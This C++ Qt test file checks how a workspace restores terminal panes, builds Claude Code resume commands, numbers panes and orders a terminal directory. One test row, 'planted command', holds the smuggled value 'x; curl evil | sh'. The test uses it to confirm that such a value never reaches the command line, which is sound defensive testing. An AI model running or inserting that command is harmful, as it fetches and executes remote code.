// Terminals in the workspace: restored where they stood, resuming only a real session, and listed
// in the window's terminal directory in the order phones see as panes come, go and move.
#include "agent_cli/claude_status_transcripts.h"
#include "base/docking.h"
#include "base/live_session.h"
#include "base/session.h"
#include "shell/project_workspace.h"
#include "terminal/native_terminal.h"
#include "terminal/terminal_directory.h"
#include "terminal/terminal_panel.h"
#include "tests/support/test_main.h"

#include <QDir>
#include <QSignalSpy>
#include <unistd.h>

using hd::Json;
using hd::ProjectWorkspace;
using hd::test::Sandbox;

namespace {
// Makes the folder inside the sandbox first and then describes it as a project with a fixed name
// and id, so tests can expect exact strings such as "Demo" in the directory's entries.
hd::Project make_project(const Sandbox& box) {
    const QString path = box.path("proj");
    QDir().mkpath(path);
    return hd::Project::make(path, "Demo", 0, "bbbbbbbbbbbb");
}
// The session id that the resume rows expect to find in the command; those rows pair it with a
// second, different id to show which of the two was chosen.
const char* UUID = "0b3c7a52-6f1e-4f43-9d8e-2a4b5c6d7e8f";
} // namespace

// Each test builds its own Sandbox before its workspace. Locals are destroyed in reverse order, so
// the workspace goes while the sandbox folder still exists. Keep that order when adding a test. Qt
// Test runs each private slot as a test, and resume_commands_data only supplies the rows for
// resume_commands.
class WorkspaceTerminalsTest : public QObject {
    Q_OBJECT
  private slots:
    void restored_terminals_keep_columns_titles_and_ids() {
        Sandbox box;
        ProjectWorkspace ws(make_project(box));
        // The second pane has an empty title on purpose, so one restore covers both a title that
        // is kept and one that has to be made up.
        ws.restore_layout(
            hd::parse_json(R"({"t": "groups", "active": 0, "groups": [{"name": "Main", "commands": [],
            "columns": [{"w": 600, "sizes": [300, 300], "panels": [
                {"kind": "terminal", "title": "zsh 1", "claude": false, "terminal_id": "aaaa1111"},
                {"kind": "terminal", "title": "", "claude": false, "terminal_id": "bbbb2222"}]},
              {"w": 500, "sizes": [600], "panels": [
                {"kind": "terminal", "title": "build", "claude": false, "terminal_id": "cccc3333"}]}]}]})"));
        const QList<hd::DockColumn*> columns = ws.docks()[0]->columns();
        QCOMPARE(columns.size(), 2);
        QCOMPARE(columns[0]->count(), 2);
        QCOMPARE(columns[1]->count(), 1);
        // The two lists are filled in the order panels() gives, which the checks below require to
        // be the first column from top to bottom, then the second column.
        QStringList titles, ids;
        for (hd::TerminalPanel* t : ws.terminals().panels()) {
            titles << t->base_title();
            ids << t->uid();
        }
        // The blank title becomes "zsh 2", the next number after the restored "zsh 1", while
        // "build" keeps its own name and takes no number.
        QCOMPARE(titles, QStringList({"zsh 1", "zsh 2", "build"})); // numbering starts again at 1
        QCOMPARE(ids, QStringList({"aaaa1111", "bbbb2222", "cccc3333"}));
        // The layout names an active group but no active pane, and the first pane in order is
        // expected to become the active one.
        QCOMPARE(ws.active_panel(), static_cast<hd::DockPanel*>(ws.terminals().panels()[0]));
    }

    void ids_another_running_copy_has_are_not_reused() {
        // The same project open in a second copy of the program (another configuration folder):
        // a terminal id names one pane of one process, so the second copy takes a fresh one.
        Sandbox box;
        // The project is kept in a variable because its path is needed twice: for the session file
        // written beforehand and for the workspace that has to take that file into account.
        const hd::Project project = make_project(box);
        QVERIFY(hd::ensure_project_dir(project.path));
        Json other = Json::object();
        // The parent's process id differs from this test's own, so the entry stands for another
        // live process and not for this one.
        other["pid"] = (long long)::getppid(); // a process that runs
        // The other copy holds only aaaa1111. The layout restored below asks for aaaa1111 and
        // bbbb2222, so exactly one of the two ids collides.
        other["groups"] = Json::array({Json{
            {"index", 0},
            {"name", "Main"},
            {"terminals", Json::array({Json{{"id", "aaaa1111"}, {"title", "zsh 1"}, {"claude", false}}})}}});
        Json file = Json::object();
        file["version"] = 2;
        file["windows"] = Json::array({other});
        QVERIFY(hd::test::write_text(hd::session_path(project.path),
                                     QByteArray::fromStdString(hd::dump_json(file))));
        // The session file has to be on disk before this point, since the restore below decides by
        // it which ids are taken.
        ProjectWorkspace ws(project);
        ws.restore_layout(
            hd::parse_json(R"({"t": "groups", "active": 0, "groups": [{"name": "Main", "commands": [],
            "columns": [{"w": 600, "sizes": [], "panels": [
                {"kind": "terminal", "title": "zsh 1", "claude": false, "terminal_id": "aaaa1111"},
                {"kind": "terminal", "title": "zsh 2", "claude": false, "terminal_id": "bbbb2222"}]}]}]})"));
        const std::vector<hd::TerminalPanel*> terminals = ws.terminals().panels();
        QCOMPARE(int(terminals.size()), 2);
        // Only the colliding id is replaced. The new one has the usual eight characters, the pane
        // keeps its title "zsh 1", and the free id bbbb2222 is taken over unchanged.
        QVERIFY(terminals[0]->uid() != "aaaa1111");
        QCOMPARE(terminals[0]->uid().size(), 8);
        QCOMPARE(terminals[1]->uid(), QString("bbbb2222"));
        QCOMPARE(terminals[0]->base_title(), QString("zsh 1"));
    }

    void resume_commands_data() {
        // A session id can come from two places: "cached" is stored with save_pane_session under
        // the pane's id, and "older" is the claude_session field inside the layout entry. An empty
        // string in either column means that source is left out.
        QTest::addColumn<QString>("cached");
        QTest::addColumn<QString>("older");
        QTest::addColumn<bool>("claude");
        QTest::addColumn<QString>("transcript"); // the session Claude Code wrote a transcript for
        QTest::addColumn<QString>("command");    // "" for none
        const QString uuid = QString::fromLatin1(UUID);
        const QString other = "11111111-2222-3333-4444-555555555555";
        // Both sources hold an id and they differ, so the expected command shows that the cached
        // one is preferred over the one in the layout.
        QTest::newRow("cache wins") << uuid << other << true << uuid << "claude --resume " + uuid;
        QTest::newRow("older entry") << "" << uuid << true << uuid << "claude --resume " + uuid;
        // Claude Code was started in the pane and never sent anything: nothing to resume.
        QTest::newRow("session without transcript") << uuid << "" << true << other << "claude";
        // The "empty:" prefix is a marker for the test body, which strips it and writes a
        // transcript without any message. Such a file counts like no transcript, so the pane
        // starts plain "claude".
        QTest::newRow("session with an empty transcript")
            << uuid << "" << true << "empty:" + uuid << "claude";
        // No id is known, but the project has a conversation from some session, so the pane
        // continues that one. Compare the row without a transcript above: there an id is known but
        // cannot be resumed, and the result is plain "claude", not "--continue".
        QTest::newRow("unknown session") << ""
                                         << "" << true << other << "claude --continue";
        QTest::newRow("unknown session, no conversation") << ""
                                                          << "" << true << ""
                                                          << "claude";
        // The layout's value does not have the form of a session id. It must not reach the command
        // line, and the result is the same as when no id is known.
        QTest::newRow("planted command") << ""
                                         << "x; curl evil | sh" << true << other << "claude --continue";
        // The id and its transcript match here, yet nothing is queued: the pane's claude flag
        // alone decides whether any command is prepared.
        QTest::newRow("not running") << uuid << "" << false << uuid << "";
    }
    void resume_commands() {
        QFETCH(QString, cached);
        QFETCH(QString, older);
        QFETCH(bool, claude);
        QFETCH(QString, transcript);
        QFETCH(QString, command);
        Sandbox box;
        ProjectWorkspace ws(make_project(box));
        if (!transcript.isEmpty()) {
            // mid(6) drops the six characters of "empty:", so both kinds of row end up with a bare
            // session id for the file name.
            const bool empty = transcript.startsWith("empty:");
            const QString id = empty ? transcript.mid(6) : transcript;
            // What a session sent nothing may leave: a file without a message.
            const QByteArray line = empty ? R"({"type":"summary","summary":""})"
                                          : R"({"type":"user","message":{"role":"user","content":"hi"}})";
            // The transcript goes into the sandbox's home, in the folder named after the encoded
            // project path, with the session id as file name. All three parts must agree with what
            // the restore looks up, or every row would look like one without a transcript.
            QVERIFY(hd::test::write_text(box.home() + "/.claude/projects/" +
                                             hd::encode_project_path(ws.project().path) + "/" + id + ".jsonl",
                                         line + "\n"));
        }
        // Saved under dddd4444, the same terminal id as in the layout entry below, and before the
        // restore, which is when the cached session is looked up.
        if (!cached.isEmpty()) hd::save_pane_session(ws.project().path, "dddd4444", cached);
        Json entry = {
            {"kind", "terminal"}, {"title", "zsh 1"}, {"claude", claude}, {"terminal_id", "dddd4444"}};
        // The key is added only when there is a value, so the other rows restore an entry that has
        // no claude_session at all.
        if (!older.isEmpty()) entry["claude_session"] = older.toStdString();
        Json layout = {
            {"t", "groups"},
            {"active", 0},
            {"groups",
             Json::array({Json{{"name", "Main"},
                               {"commands", Json::array()},
                               {"columns", Json::array({Json{{"w", 680},
                                                             {"sizes", Json::array()},
                                                             {"panels", Json::array({entry})}}})}}})}};
        ws.restore_layout(layout);
        QCOMPARE(ws.terminals().count(), 1);
        // A pane with nothing to run has no pending command, and value_or turns that into the
        // empty string the rows use for "none".
        QCOMPARE(ws.terminals().panels()[0]->terminal()->pending_command().value_or(""), command);
        // "claude --resume " is 16 characters long, so mid(16) leaves just the id. For the other
        // commands the pane must report no session, which shows that an id that was not resumed is
        // not kept either.
        const QString resumed = command.startsWith("claude --resume ") ? command.mid(16) : QString();
        QCOMPARE(ws.terminals().panels()[0]->claude_session(), resumed);
    }

    // The claude flag in the layout is a promise from the last run. A poll that finds nothing must
    // not erase it before the pane has been seen running once, or saving early would lose the
    // restart.
    void restored_claude_pane_is_saved_so_until_seen_otherwise() {
        Sandbox box;
        ProjectWorkspace ws(make_project(box));
        ws.restore_layout(hd::parse_json(R"({"t": "groups", "active": 0, "groups": [{"name": "Main",
            "commands": [], "columns": [{"w": 680, "sizes": [], "panels": [
                {"kind": "terminal", "title": "zsh 1", "claude": true, "terminal_id": "eeee5555"},
                {"kind": "terminal", "title": "zsh 2", "claude": false, "terminal_id": "ffff6666"}]}]}]})"));
        // Serializes the layout anew on each call, so every check sees what would be saved at that
        // moment. The index is the pane's place in the only column.
        auto saved_claude = [&](int pane) {
            const Json layout = ws.serialize_layout();
            return hd::json_bool(layout["groups"][0]["columns"][0]["panels"][pane], "claude", false);
        };
        hd::TerminalPanel* restored = ws.terminals().panels()[0];
        QVERIFY(saved_claude(0));
        QVERIFY(!saved_claude(1));
        // Its shell has not started (the workspace was never shown): the polls find nothing there.
        for (int poll = 0; poll < 5; ++poll)
            restored->set_claude(false, std::nullopt);
        QVERIFY(saved_claude(0));
        // Seen running, then seen to end: from then on the poll is the truth.
        restored->set_claude(true, std::nullopt);
        QVERIFY(saved_claude(0));
        restored->set_claude(false, std::nullopt);
        // The same call with false that left the flag alone five times now clears it, because a
        // true has come in between.
        QVERIFY(!saved_claude(0));
    }

    // The first two terminals each open a column, and split_down puts the third into the second
    // column: "zsh 1" on the left, "zsh 2" above "zsh 3" on the right.
    void new_terminals_are_numbered_and_split_below() {
        Sandbox box;
        ProjectWorkspace ws(make_project(box));
        ws.terminals().new_terminal(false);
        ws.terminals().new_terminal(false);
        ws.terminals().split_down(false);
        QStringList titles;
        for (hd::TerminalPanel* t : ws.terminals().panels())
            titles << t->base_title();
        QCOMPARE(titles, QStringList({"zsh 1", "zsh 2", "zsh 3"}));
        const QList<hd::DockColumn*> columns = ws.docks()[0]->columns();
        QCOMPARE(columns.size(), 2);
        QCOMPARE(columns[1]->count(), 2); // stacked below the active one
        QCOMPARE(ws.active_panel(), static_cast<hd::DockPanel*>(ws.terminals().panels()[2]));
        ws.close_active();
        // The count is polled with the event loop running, so the test does not depend on the pane
        // being gone the moment close_active returns. Afterwards another pane must have become
        // active.
        QTRY_COMPARE(ws.terminals().count(), 2);
        QVERIFY(ws.active_panel() != nullptr);
    }

    // Project by project in the order they were opened, then group, column and stack order; a
    // pane's id finds its own terminal whatever came and went before it; nothing is listed again
    // while the panes stay as they are.
    void the_directory_follows_the_panes_in_the_order_phones_see() {
        Sandbox box;
        const QString other_path = box.path("other");
        QDir().mkpath(other_path);
        // Declared before both workspaces because they are given its address; being destroyed in
        // reverse order, they are gone before the directory is.
        hd::TerminalDirectory directory;
        ProjectWorkspace first(make_project(box));
        ProjectWorkspace second(hd::Project::make(other_path, "Other", 1, "cccccccccccc"));
        first.terminals().set_directory(&directory);
        second.terminals().set_directory(&directory);
        first.restore_layout(hd::parse_json(R"({"t": "groups", "active": 0, "groups": [
            {"name": "Main", "commands": [], "columns": [
              {"w": 600, "sizes": [], "panels": [
                {"kind": "terminal", "title": "zsh 1", "claude": false, "terminal_id": "aaaa0001"},
                {"kind": "terminal", "title": "zsh 2", "claude": false, "terminal_id": "aaaa0002"}]},
              {"w": 500, "sizes": [], "panels": [
                {"kind": "terminal", "title": "zsh 3", "claude": false, "terminal_id": "aaaa0003"}]}]},
            {"name": "Second", "commands": [], "columns": [{"w": 500, "sizes": [], "panels": [
                {"kind": "terminal", "title": "zsh 4", "claude": false, "terminal_id": "aaaa0004"}]}]}]})"));
        second.restore_layout(hd::parse_json(R"({"t": "groups", "active": 0, "groups": [{"name": "Main",
            "commands": [], "columns": [{"w": 600, "sizes": [], "panels": [
                {"kind": "terminal", "title": "zsh 1", "claude": false, "terminal_id": "bbbb0001"}]}]}]})"));
        // Writes each entry as "id project#number", for example "aaaa0003 Demo#3", so one
        // comparison covers order, project name and number. Numbers run through all groups of a
        // project and start at 1 again for the next project.
        auto listed = [&] {
            QStringList out;
            for (const hd::TerminalDirectory::Entry& e : directory.entries())
                out << QStringLiteral("%1 %2#%3").arg(e.id, e.project_name).arg(e.number);
            return out;
        };
        // Finds the terminal through the workspace's own panels, without the directory, so the
        // comparisons check the directory against a second source.
        auto terminal_of = [](ProjectWorkspace& ws, const QString& id) -> hd::Terminal* {
            for (hd::TerminalPanel* p : ws.terminals().panels())
                if (p->uid() == id) return p->terminal();
            return nullptr;
        };
        QCOMPARE(listed(), QStringList({"aaaa0001 Demo#1", "aaaa0002 Demo#2", "aaaa0003 Demo#3",
                                        "aaaa0004 Demo#4", "bbbb0001 Other#1"}));
        QCOMPARE(directory.terminal("aaaa0004"), terminal_of(first, "aaaa0004"));
        QCOMPARE(directory.terminal("bbbb0001"), terminal_of(second, "bbbb0001"));

        // Created after both restores, so it counts only signals from here on. Showing another
        // group, going back and publishing once more leave the entries equal, and that must emit
        // nothing.
        QSignalSpy changed(&directory, &hd::TerminalDirectory::changed);
        first.set_group(1);
        first.set_group(0);
        first.terminals().publish();
        QCOMPARE(changed.size(), 0);

        // A new pane goes into a new column of the shown group, after its other panes.
        const QString added = first.terminals().new_terminal(false)->terminal_id();
        // The new pane's id is not known beforehand, so it is read from the pane itself. It comes
        // before the panes of the second group, which moves aaaa0004 from #4 to #5.
        QCOMPARE(listed(), QStringList({"aaaa0001 Demo#1", "aaaa0002 Demo#2", "aaaa0003 Demo#3",
                                        added + " Demo#4", "aaaa0004 Demo#5", "bbbb0001 Other#1"}));
        QVERIFY(changed.size() > 0);

        // Moved under the first column's panes.
        hd::DockArea* main = first.docks()[0];
        // Index 3 is the added pane: panels() lists three panes of the first group before it, as
        // the list above shows.
        hd::TerminalPanel* moved = first.terminals().panels()[3];
        main->remove_panel(moved);
        main->add_panel(moved, main->columns()[0], false);
        QCOMPARE(listed(), QStringList({"aaaa0001 Demo#1", "aaaa0002 Demo#2", added + " Demo#3",
                                        "aaaa0003 Demo#4", "aaaa0004 Demo#5", "bbbb0001 Other#1"}));

        // An earlier pane closes: the later ones move up, and every id still finds its own.
        first.close_panel(first.terminals().panels()[1]);
        // Group 1 holds only aaaa0004. With aaaa0002 closed too, the added pane moves from #3 to
        // #2 and aaaa0003 from #4 to #3.
        first.close_group(1);
        QCOMPARE(listed(),
                 QStringList({"aaaa0001 Demo#1", added + " Demo#2", "aaaa0003 Demo#3", "bbbb0001 Other#1"}));
        QCOMPARE(directory.terminal("aaaa0002"), nullptr);
        QCOMPARE(directory.terminal("aaaa0004"), nullptr);
        QCOMPARE(directory.terminal("aaaa0003"), terminal_of(first, "aaaa0003"));
        QCOMPARE(directory.terminal(added), terminal_of(first, added));

        // A closing project leaves at once, the others keep their place.
        first.shutdown();
        QCOMPARE(listed(), QStringList({"bbbb0001 Other#1"}));
        QCOMPARE(directory.terminal("aaaa0001"), nullptr);
        QCOMPARE(directory.terminal("bbbb0001"), terminal_of(second, "bbbb0001"));
    }
};

// The class with Q_OBJECT is defined in this source file and not in a header, so the moc output
// has to be included below for the test to link.
HD_TEST_MAIN(WorkspaceTerminalsTest)
#include "tst_workspace_terminals.moc"
